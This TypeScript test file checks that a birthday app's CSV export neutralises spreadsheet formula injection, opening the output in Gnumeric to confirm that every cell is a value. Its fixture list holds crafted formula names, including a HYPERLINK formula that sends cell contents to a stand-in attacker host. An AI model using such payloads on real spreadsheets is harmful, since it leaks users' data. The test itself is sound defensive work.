import { spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { gunzipSync } from 'node:zlib';
import { afterAll, afterEach, describe, expect, it } from 'vitest';
import { setLanguage, translate } from '../messages';
import { birthdaysCsv } from './spreadsheet_export';

const NOW = new Date(2024, 5, 23, 10, 0, 0);
const HEADERS = { name: 'Name', birthDate: 'Birth date', nextBirthday: 'Next birthday', ageTurning: 'Age turning' };

/** Names a crafted backup can bring in: each would run as a formula if a spreadsheet took it for one. */
const CRAFTED = [
  '=HYPERLINK("http://attacker.example/leak?"&A3,"Open")\n',
  '=1+1\r',
  '=2+2\r\nsecond line',
  '+3+3\n',
  '-4+4\r\n',
  '@SUM(5,5)\n',
  '\t=6+6\n',
  '\r=7+7',
  '\n=8+8',
  '=9+9',
];

const folder = mkdtempSync(join(tmpdir(), 'wrenfield-ssconvert-'));
afterAll(() => rmSync(folder, { recursive: true, force: true }));

interface SheetCell {
  row: number;
  col: number;
  /** The type of a value cell; none for a formula. */
  valueType: string | null;
  /** The cell's content as Gnumeric holds it: a value, or the formula's text. */
  content: string;
}

const xmlText = (text: string) =>
  text
    .replace(/&quot;/g, '"')
    .replace(/&apos;/g, "'")
    .replace(/&lt;/g, '<')
    .replace(/&gt;/g, '>')
    .replace(/&#(\d+);/g, (_, code: string) => String.fromCodePoint(Number(code)))
    .replace(/&amp;/g, '&');

/**
 * The CSV as Gnumeric reads it: converted by its command-line tool to a Gnumeric workbook,
 * whose cells say whether each holds a value or a formula.
 */
function gnumericCells(csv: string): SheetCell[] {
  const source = join(folder, 'birthdays.csv');
  const target = join(folder, 'birthdays.gnumeric');
  writeFileSync(source, csv);
  const run = spawnSync('ssconvert', ['--import-type=Gnumeric_stf:stf_csvtab', source, target], {
    encoding: 'utf8',
    env: { ...process.env, HOME: folder },
  });
  if (run.error) {
    throw new Error(
      `This test opens the exported file in a real spreadsheet program, Gnumeric's ssconvert, which could not be run (${run.error.message}). ` +
        'Install it (Debian/Ubuntu: sudo apt-get install gnumeric), then run the tests again.',
    );
  }
  expect(run.status, run.stderr).toBe(0);
  const xml = gunzipSync(readFileSync(target)).toString('utf8');
  // A formula shared by several cells is written once and referred to by an ExprID.
  return [...xml.matchAll(/<gnm:Cell\b([^>]*?)(?:\/>|>([\s\S]*?)<\/gnm:Cell>)/g)].map(([, attributes, content]) => {
    const attribute = (name: string) => new RegExp(`\\b${name}="([^"]*)"`).exec(attributes!)?.[1] ?? null;
    return {
      row: Number(attribute('Row')),
      col: Number(attribute('Col')),
      valueType: attribute('ExprID') === null ? attribute('ValueType') : null,
      content: xmlText(content ?? ''),
    };
  });
}

describe('the exported spreadsheet in Gnumeric', () => {
  it('holds no formula for any crafted name or date: every cell is a value, each name its text as stored', async () => {
    const rows = [
      ...CRAFTED.map((title) => ({ title, date: '19900705' })),
      // A stored date that cannot be read is written as it is: it is guarded as a name is.
      { title: 'Damaged', date: '=10+10\n' },
    ];
    const cells = gnumericCells(await birthdaysCsv(rows, NOW, HEADERS));

    expect(cells.filter((cell) => cell.valueType === null)).toEqual([]);
    // Gnumeric takes the leading apostrophe as the mark of a text cell and shows the name without
    // it; carriage returns inside a cell it keeps or drops by its own rules.
    const withoutCr = (text: string) => text.replace(/\r/g, '');
    const names = cells.filter((cell) => cell.col === 0 && cell.row > 0).map((cell) => withoutCr(cell.content));
    expect(names).toEqual([...CRAFTED, 'Damaged'].map(withoutCr));
    expect(cells.find((cell) => cell.row === rows.length && cell.col === 1)?.content).toBe('=10+10\n');
  });
});

describe('a birthday without a year in the spreadsheet', () => {
  it('has its month and day without a year, the next birthday as the list counts it, and no age', async () => {
    const rows = [
      { title: 'Mia', date: '16040705', yearKnown: false as const },
      { title: 'Lena', date: '16040229', yearKnown: false as const },
      { title: 'Anna', date: '19900705' },
    ];
    const cells = gnumericCells(await birthdaysCsv(rows, NOW, HEADERS));
    const row = (n: number) =>
      cells
        .filter((cell) => cell.row === n)
        .map((cell) => [cell.col, cell.valueType === '40' ? 'number' : cell.content]);
    // Gnumeric reads the guarded "--07-05" as the text it is; the next birthday is a date, the age cell is empty.
    expect([row(1), row(2), row(3)]).toEqual([
      [
        [0, 'Mia'],
        [1, '--07-05'],
        [2, 'number'],
      ],
      [
        [0, 'Lena'],
        [1, '--02-29'],
        [2, 'number'],
      ],
      [
        [0, 'Anna'],
        [1, 'number'],
        [2, 'number'],
        [3, 'number'],
      ],
    ]);
    expect(cells.filter((cell) => cell.valueType === null)).toEqual([]);
  });
});

describe('the reminders column', () => {
  afterEach(() => setLanguage('en'));
  const rows = [
    { title: 'Everyone', date: '19900705' },
    { title: 'Own', date: '19900705', reminders: { days: [0, 2, 14] as const, time: 18 * 60 + 30 } },
    { title: 'None', date: '19900705', reminders: { days: [] as const, time: 9 * 60 } },
    { title: '=1+1', date: '19900705', reminders: { days: [1] as const, time: 7 * 60 + 5 } },
  ];

  it.each([
    [
      'en',
      'Reminders',
      ['As for everyone', 'On the day, 2 days before, 14 days before at 18:30', 'None', '1 day before at 07:05'],
    ],
    [
      'de',
      'Erinnerungen',
      ['Wie für alle', 'Am Tag selbst, 2 Tage vorher, 14 Tage vorher um 18:30', 'Keine', '1 Tag vorher um 07:05'],
    ],
    [
      'tr',
      'Hatırlatıcılar',
      ['Herkes için olduğu gibi', 'Gününde, 2 gün önce, 14 gün önce, saat 18:30', 'Yok', '1 gün önce, saat 07:05'],
    ],
  ] as const)('tells each birthday’s choice in %s, every cell a value in Gnumeric', async (language, header, texts) => {
    setLanguage(language);
    const csv = await birthdaysCsv(rows, NOW, { ...HEADERS, reminders: translate('reminders_title') });
    const cells = gnumericCells(csv);
    expect(cells.filter((cell) => cell.valueType === null)).toEqual([]);
    const column = cells.filter((cell) => cell.col === 4).sort((a, b) => a.row - b.row);
    expect(column.map((cell) => cell.content)).toEqual([header, ...texts]);
    // The crafted name beside it is still guarded.
    expect(cells.find((cell) => cell.row === 4 && cell.col === 0)?.content).toBe('=1+1');
  });

  it('is left out without its header', async () => {
    const csv = await birthdaysCsv(rows, NOW, HEADERS);
    expect(csv.split('\r\n')[1]).toBe('Everyone,1990-07-05,2024-07-05,34');
  });
});
